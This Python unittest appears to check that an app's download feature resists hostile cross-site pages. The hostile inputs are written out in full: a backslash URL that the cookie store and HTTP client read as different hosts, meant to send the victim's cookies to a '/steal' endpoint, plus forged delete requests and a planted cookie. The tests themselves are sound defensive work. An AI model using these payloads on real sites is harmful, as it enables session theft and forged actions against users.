"""download_file called by pages of another site: addresses that read as one host to the cookie
store and as another to the HTTP client, and requests forged with the signed-in user's cookies.
The victim site is the test build's start page on 127.0.0.1; the hostile site is 127.0.0.2."""
import unittest

from fixtures import PORT
from rig import FixtureServer
from test_downloads import EN, REPORT, DownloadSession, folder, js, redirect

VICTIM = f"http://127.0.0.1:{PORT}"
HOSTILE_HOST, HOSTILE_PORT = "127.0.0.2", 18452
HOSTILE = f"http://{HOSTILE_HOST}:{HOSTILE_PORT}"

# WebKit's store takes the part before the backslash as the host; libcurl reads "127.0.0.1:PORT\"
# as a user name and password and connects to the hostile server.
BACKSLASH_TO_HOSTILE = f"{VICTIM}\\@{HOSTILE_HOST}:{HOSTILE_PORT}"
BACKSLASH_ERROR = "Invalid URL: backslash in the address"


def sign_in_page():
    return "text/html", "<!doctype html><title>Sign in</title>"


def login(handler):
    """Signs in: an HttpOnly SameSite=Strict session cookie and a Lax one the page can read."""
    handler.send_response(200)
    handler.send_header("Content-Type", "text/plain")
    handler.send_header("Content-Length", "2")
    handler.send_header("Cache-Control", "no-store")
    handler.send_header("Set-Cookie", "session=s3cret; HttpOnly; SameSite=Strict; Path=/")
    handler.send_header("Set-Cookie", "theme=dark; SameSite=Lax; Path=/")
    handler.end_headers()
    handler.wfile.write(b"ok")


class HostilePages(unittest.TestCase):
    def test_another_site_gets_neither_the_cookies_nor_a_request_carrying_them(self):
        def private(handler):
            cookie = handler.headers.get("Cookie") or ""
            if "session=s3cret" in cookie and "theme=dark" in cookie:
                return "application/pdf", REPORT
            return sign_in_page()

        # The victim signs in (an HttpOnly SameSite=Strict session and a Lax cookie), saves its own
        # file directly and through a redirect of its own, then goes to the hostile site.
        victim_plan = f"""
            await fetch("/login");
            await download("own", {{params: {{url: at("/private/report.pdf"), filename: "report.pdf"}}}});
            await download("own-redirected", {{params: {{url: at("/go/private"), filename: "report.pdf"}}}});
            location.href = {js(HOSTILE + "/index.html")};
        """
        after = """<!doctype html><script>
            fetch("/report/after", {method: "POST", body: JSON.stringify({cookie: document.cookie})});
        </script>"""
        victim = DownloadSession(victim_plan, {
            "/login": login,
            "/private/report.pdf": private,
            "/go/private": redirect("/private/report.pdf"),
            "/csrf": ("text/plain", "done"),
            "/plant": lambda h: (200, "text/plain", "planted", {"Set-Cookie": "planted=evil; Path=/"}),
            "/after.html": ("text/html", after),
        })

        # The hostile page tries the backslash address directly and in a redirect, forges requests
        # to the victim directly and through its own redirect, and has a victim's response set a
        # cookie; then it sends the browser back to the victim, which shows its cookies.
        hostile_plan = f"""
            await download("backslash", {{params: {{url: {js(BACKSLASH_TO_HOSTILE + "/steal")}, filename: "steal.bin"}}}});
            await download("redirect-backslash", {{params: {{url: at("/bounce"), filename: "bounce.bin"}}}});
            await download("csrf", {{params: {{url: {js(VICTIM + "/csrf?action=delete")}, filename: "csrf.txt"}}}});
            await download("csrf-redirected", {{params: {{url: at("/to-victim"), filename: "csrf.txt"}}}});
            await download("plant", {{params: {{url: {js(VICTIM + "/plant")}, filename: "plant.txt"}}}});
            location.href = {js(VICTIM + "/after.html")};
        """
        hostile_routes = dict(DownloadSession(hostile_plan).routes)
        hostile_routes.update({
            "/steal": ("application/octet-stream", b"stolen"),
            "/bounce": redirect(BACKSLASH_TO_HOSTILE + "/steal"),
            "/to-victim": redirect(VICTIM + "/csrf?action=delete-all"),
        })

        with FixtureServer(HOSTILE_PORT, routes=hostile_routes, host=HOSTILE_HOST) as hostile, \
                victim.run() as (srv, desk, app):
            own = DownloadSession.outcomes(srv, 2)
            forged = DownloadSession.outcomes(hostile, 5)
            shown = srv.wait_report("after", timeout=30)

            # The site's own downloads carry its login, also through its own redirect.
            self.assertTrue(all(o["ok"] for o in own.values()), own)
            private_requests = [r.headers.get("cookie") or "" for r in srv.request_records
                                if r.path == "/private/report.pdf"]
            self.assertEqual(len(private_requests), 2)
            for cookie in private_requests:
                self.assertIn("session=s3cret", cookie)
                self.assertIn("theme=dark", cookie)

            # The backslash addresses are refused before anything is sent.
            for tag, toasts in [("backslash", ["start"]), ("redirect-backslash", ["start", "failure"])]:
                with self.subTest(tag):
                    self.assertEqual((forged[tag]["ok"], forged[tag]["error"]), (False, BACKSLASH_ERROR))
                    self.assertEqual(forged[tag]["toasts"], [EN[t] for t in toasts])
            self.assertNotIn("/steal", hostile.requests)
            self.assertEqual([(r.path, r.headers["cookie"]) for r in hostile.request_records if "cookie" in r.headers], [])

            # Forged requests reach the victim without its cookies, and its answers set none.
            for tag in ("csrf", "csrf-redirected", "plant"):
                self.assertTrue(forged[tag]["ok"], forged[tag])
            forged_requests = [(r.path, r.headers.get("cookie")) for r in srv.request_records
                               if r.path.startswith(("/csrf", "/plant"))]
            self.assertEqual(forged_requests, [("/csrf?action=delete", None), ("/csrf?action=delete-all", None),
                                               ("/plant", None)])
            self.assertEqual(shown, {"cookie": "theme=dark"})
            self.assertNotIn("steal.bin", folder(desk.downloads))


if __name__ == "__main__":
    unittest.main()
